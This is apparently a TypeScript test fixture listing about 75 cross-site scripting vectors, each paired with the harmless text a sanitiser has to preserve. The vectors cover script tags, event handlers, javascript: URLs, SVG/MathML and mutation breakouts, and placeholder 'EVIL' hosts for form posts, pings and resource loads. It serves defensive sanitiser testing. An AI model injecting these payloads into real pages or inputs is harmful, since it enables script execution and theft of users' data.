// Script and loading vectors that server rich text might carry, with the harmless text each keeps.
// `EVIL` stands for a foreign site's address and `__xss()` for any script that would run: the unit
// tests and the browser journey put in their own.

export interface Vector {
  /**
   * Reads as the start of a sentence: the corpus test puts it before "is made harmless, keeping
   * its harmless text", so "a base address" completes the title of its test case. No other part of
   * that title differs between vectors, so keep each name distinct and let it say which trick the
   * markup plays. Two vectors sharing a name would both still run, but a failure report would not
   * show which of them broke. The sanitiser is never given this text.
   */
  name: string
  html: string
  /** Text of the vector that is harmless and must survive; "" when none is. */
  keeps: string
}

/**
 * Keeps each vector on one line and lets the last argument be left out. The default matters for
 * what gets checked: the corpus test asks whether the remaining text contains `keeps`, and every
 * string contains "", so a vector without a third argument is checked for leftover dangers but not
 * for surviving text. The first script vector is such a case, although 正文 follows its script. Give
 * the third argument wherever losing the text would be a regression, since an over-eager filter
 * that empties the whole input would otherwise pass.
 */
const v = (name: string, html: string, keeps = ''): Vector => ({ name, html, keeps })

/**
 * Grouped by the way in: scripts, handlers, addresses, SVG and MathML, documents, mutation shapes,
 * and loading without script. `keeps` is matched as a part of the remaining text, so it may name
 * less than what survives: the details vector asks for 展开 and says nothing of 内容. As an example of
 * a full path, '<img src=x\nonerror=__xss()>正文' has its handler renamed to x-onerror before the
 * parse, loses src because "x" is neither http(s), "//" nor an image data URL, and leaves 正文
 * behind. The corpus test fails below 60 entries, so replace vectors rather than thin them out.
 */
export const XSS_CORPUS: readonly Vector[] = [
  // Script elements and their disguises
  v('a script element', '<script>__xss()</script>正文'),
  v('a script from the foreign site', '<script src="EVIL/x.js"></script>正文'),
  v('a script in capitals with an attribute', '<SCRIPT type="text/javascript">__xss()</SCRIPT>正文'),
  v('a script split by a null byte', '<scr\u0000ipt>__xss()</script>正文'),
  v('a script inside a comment trick', '<!--<script>-->__xss()<!--</script>-->正文', '正文'),
  v('a script after a self-closing slash', '<script/x>__xss()</script>正文'),
  v('a module script', '<script type="module">__xss()</script>正文'),
  v('a script in a template', '<template><script>__xss()</script></template>正文'),
  v('a noscript breakout', '<noscript><p title="</noscript><img src=x onerror=__xss()>">正文</p></noscript>'),
  // Event handlers
  v('an image error handler', '<img src=x onerror=__xss()>图片'),
  v('an image error handler without quotes and with a slash', '<img/src=x/onerror=__xss()>图片'),
  v('a body load handler', '<body onload=__xss()>正文</body>', '正文'),
  v('an svg load handler', '<svg onload=__xss()></svg>正文', '正文'),
  v('a paragraph with a mouse handler', '<p onmouseover="__xss()">悬停</p>', '悬停'),
  v('a details toggle handler', '<details open ontoggle=__xss()><summary>展开</summary>内容</details>', '展开'),
  v('a focus handler with autofocus', '<div tabindex=1 autofocus onfocus=__xss()>聚焦</div>', '聚焦'),
  v('an input with autofocus', '<input autofocus onfocus=__xss()>正文', '正文'),
  v('a video error handler', '<video><source onerror=__xss()></video>正文', '正文'),
  v('an audio with a bad source', '<audio src=x onerror=__xss()></audio>正文', '正文'),
  v('a marquee start handler', '<marquee onstart=__xss()>滚动</marquee>', '滚动'),
  v('an animation end handler', '<p style="animation:x 1s" onanimationend=__xss()>动画</p>', '动画'),
  v('a handler in capitals', '<IMG SRC=x OnErRoR=__xss()>正文', '正文'),
  v('a handler behind a line break', '<img src=x\nonerror=__xss()>正文', '正文'),
  v('an object load handler', '<object data=x onerror=__xss()></object>正文', '正文'),
  // javascript: and data: addresses
  v('a javascript: link', '<a href="javascript:__xss()">链接</a>', '链接'),
  v('a javascript: link with entities', '<a href="&#106;avascript:__xss()">链接</a>', '链接'),
  v('a javascript: link with a tab and a line break', '<a href="java\tscr\nipt:__xss()">链接</a>', '链接'),
  v('a javascript: link in capitals behind spaces', '<a href="  JaVaScRiPt:__xss()">链接</a>', '链接'),
  v('a vbscript: link', '<a href="vbscript:__xss()">链接</a>', '链接'),
  v('an html data: link', '<a href="data:text/html,<script>__xss()</script>">链接</a>', '链接'),
  v('an html data: frame', '<iframe src="data:text/html,<script>__xss()</script>"></iframe>正文', '正文'),
  v('a javascript: frame', '<iframe src="javascript:__xss()"></iframe>正文', '正文'),
  v('a javascript: image source', '<img src="javascript:__xss()">正文', '正文'),
  v('a javascript: form action', '<form action="javascript:__xss()"><button>提交</button></form>', '提交'),
  v('a javascript: button form action', '<button formaction="javascript:__xss()">按钮</button>', '按钮'),
  v('an embed of an svg data URL', '<embed src="data:image/svg+xml,<svg onload=__xss()>">正文', '正文'),
  v('an object of a javascript: address', '<object data="javascript:__xss()"></object>正文', '正文'),
  v('an area with a javascript: address', '<map name=m><area href="javascript:__xss()" shape=rect coords=0,0,10,10>区域</map>', '区域'),
  // SVG and MathML
  v('an svg script', '正文<svg><script>__xss()</script></svg>', '正文'),
  v('an svg link with xlink:href', '<svg><a xlink:href="javascript:__xss()"><text x=0 y=10>点</text></a></svg>正文', '正文'),
  v('an svg animate that sets a link', '<svg><a><animate attributeName=href values=javascript:__xss() /><text y=10>点</text></a></svg>正文', '正文'),
  v('an svg set that sets a link', '<svg><a><set attributeName=href to=javascript:__xss() /><text y=10>点</text></a></svg>正文', '正文'),
  v('an svg use of a foreign file', '<svg><use href="EVIL/x.svg#a"></use></svg>正文', '正文'),
  v('an svg foreign object', '<svg><foreignObject><img src=x onerror=__xss()></foreignObject></svg>正文', '正文'),
  v('an svg image from the foreign site', '<svg><image href="EVIL/a.png"></image></svg>正文', '正文'),
  v('a mathml link', '<math><mtext><a href="javascript:__xss()">公式</a></mtext></math>正文'),
  v('a mathml style breakout', '<math><mtext><table><mglyph><style><img src=x onerror=__xss()>', ''),
  v('a mathml annotation', '<math><annotation-xml encoding="text/html"><img src=x onerror=__xss()></annotation-xml></math>正文', '正文'),
  // Frames, documents and page-wide markup
  v('a frame document', '<iframe srcdoc="<script>parent.__xss()</script>"></iframe>正文', '正文'),
  v('a frame document with entities', '<iframe srcdoc="&lt;img src=x onerror=parent.__xss()&gt;"></iframe>正文', '正文'),
  v('a base address', '<base href="EVIL/">正文', '正文'),
  v('a meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:__xss()">正文', '正文'),
  v('a meta refresh to the foreign site', '<meta http-equiv="refresh" content="0;url=EVIL/">正文', '正文'),
  v('a meta policy', '<meta http-equiv="Content-Security-Policy" content="script-src *">正文', '正文'),
  v('a link to a stylesheet', '<link rel=stylesheet href="EVIL/x.css">正文', '正文'),
  v('a style element', '<style>@import "EVIL/x.css";body{background:url(EVIL/b.png)}</style>正文', '正文'),
  v('a form posting to the foreign site', '<form action="EVIL/steal" method=post><input name=p value=1><button>领取</button></form>', '领取'),
  v('a frameset', '<frameset onload=__xss()><frame src="javascript:__xss()"></frameset>正文'),
  // Mutation shapes
  v('a title breakout in a select', '<select><template><style><!--</style><a title="--></style><img src=x onerror=__xss()>">'),
  v('a noembed breakout', '<noembed><p title="</noembed><img src=x onerror=__xss()>">正文</p></noembed>'),
  v('an iframe text breakout', '<iframe><p title="</iframe><img src=x onerror=__xss()>"></iframe>正文', '正文'),
  v('a textarea breakout', '<textarea><p title="</textarea><img src=x onerror=__xss()>"></textarea>正文', '正文'),
  v('an xmp breakout', '<xmp><p title="</xmp><img src=x onerror=__xss()>"></xmp>正文'),
  v('nested forms', '<form><math><mtext></form><form><mglyph><style></math><img src=x onerror=__xss()>'),
  v('a table foster-parent shape', '<table><a href="javascript:__xss()">表格</a></table>', '表格'),
  v('a namespace confusion', '<svg></p><style><a id="</style><img src=x onerror=__xss()>">正文'),
  v('a comment that closes early', '<!--><img src=x onerror=__xss()>-->正文'),
  v('a processing instruction', '<?xml-stylesheet href="EVIL/x.xsl"?><p>正文</p>', '正文'),
  v('a dom clobbering form', '<form name="cookie"><input name="domain"></form><img name="getElementById">正文', '正文'),
  // Loading from outside without script
  v('a style background from the foreign site', '<p style="background:url(EVIL/b.png)">背景</p>', '背景'),
  v('a picture set from the foreign site', '<img srcset="EVIL/a.png 1x">正文', '正文'),
  v('a picture source from the foreign site', '<picture><source srcset="EVIL/a.webp"><img></picture>正文', '正文'),
  v('a video poster from the foreign site', '<video poster="EVIL/p.png"></video>正文', '正文'),
  v('a table background from the foreign site', '<table background="EVIL/t.png"><tr><td>单元</td></tr></table>', '单元'),
  v('a fixed layer over the page', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">遮挡</div>', '遮挡'),
  v('an image-set background', '<p style="background-image:image-set(\'EVIL/a.png\' 1x)">背景</p>', '背景'),
  v('a link ping to the foreign site', '<a href="https://shop.test/" ping="EVIL/ping">链接</a>', '链接'),
]
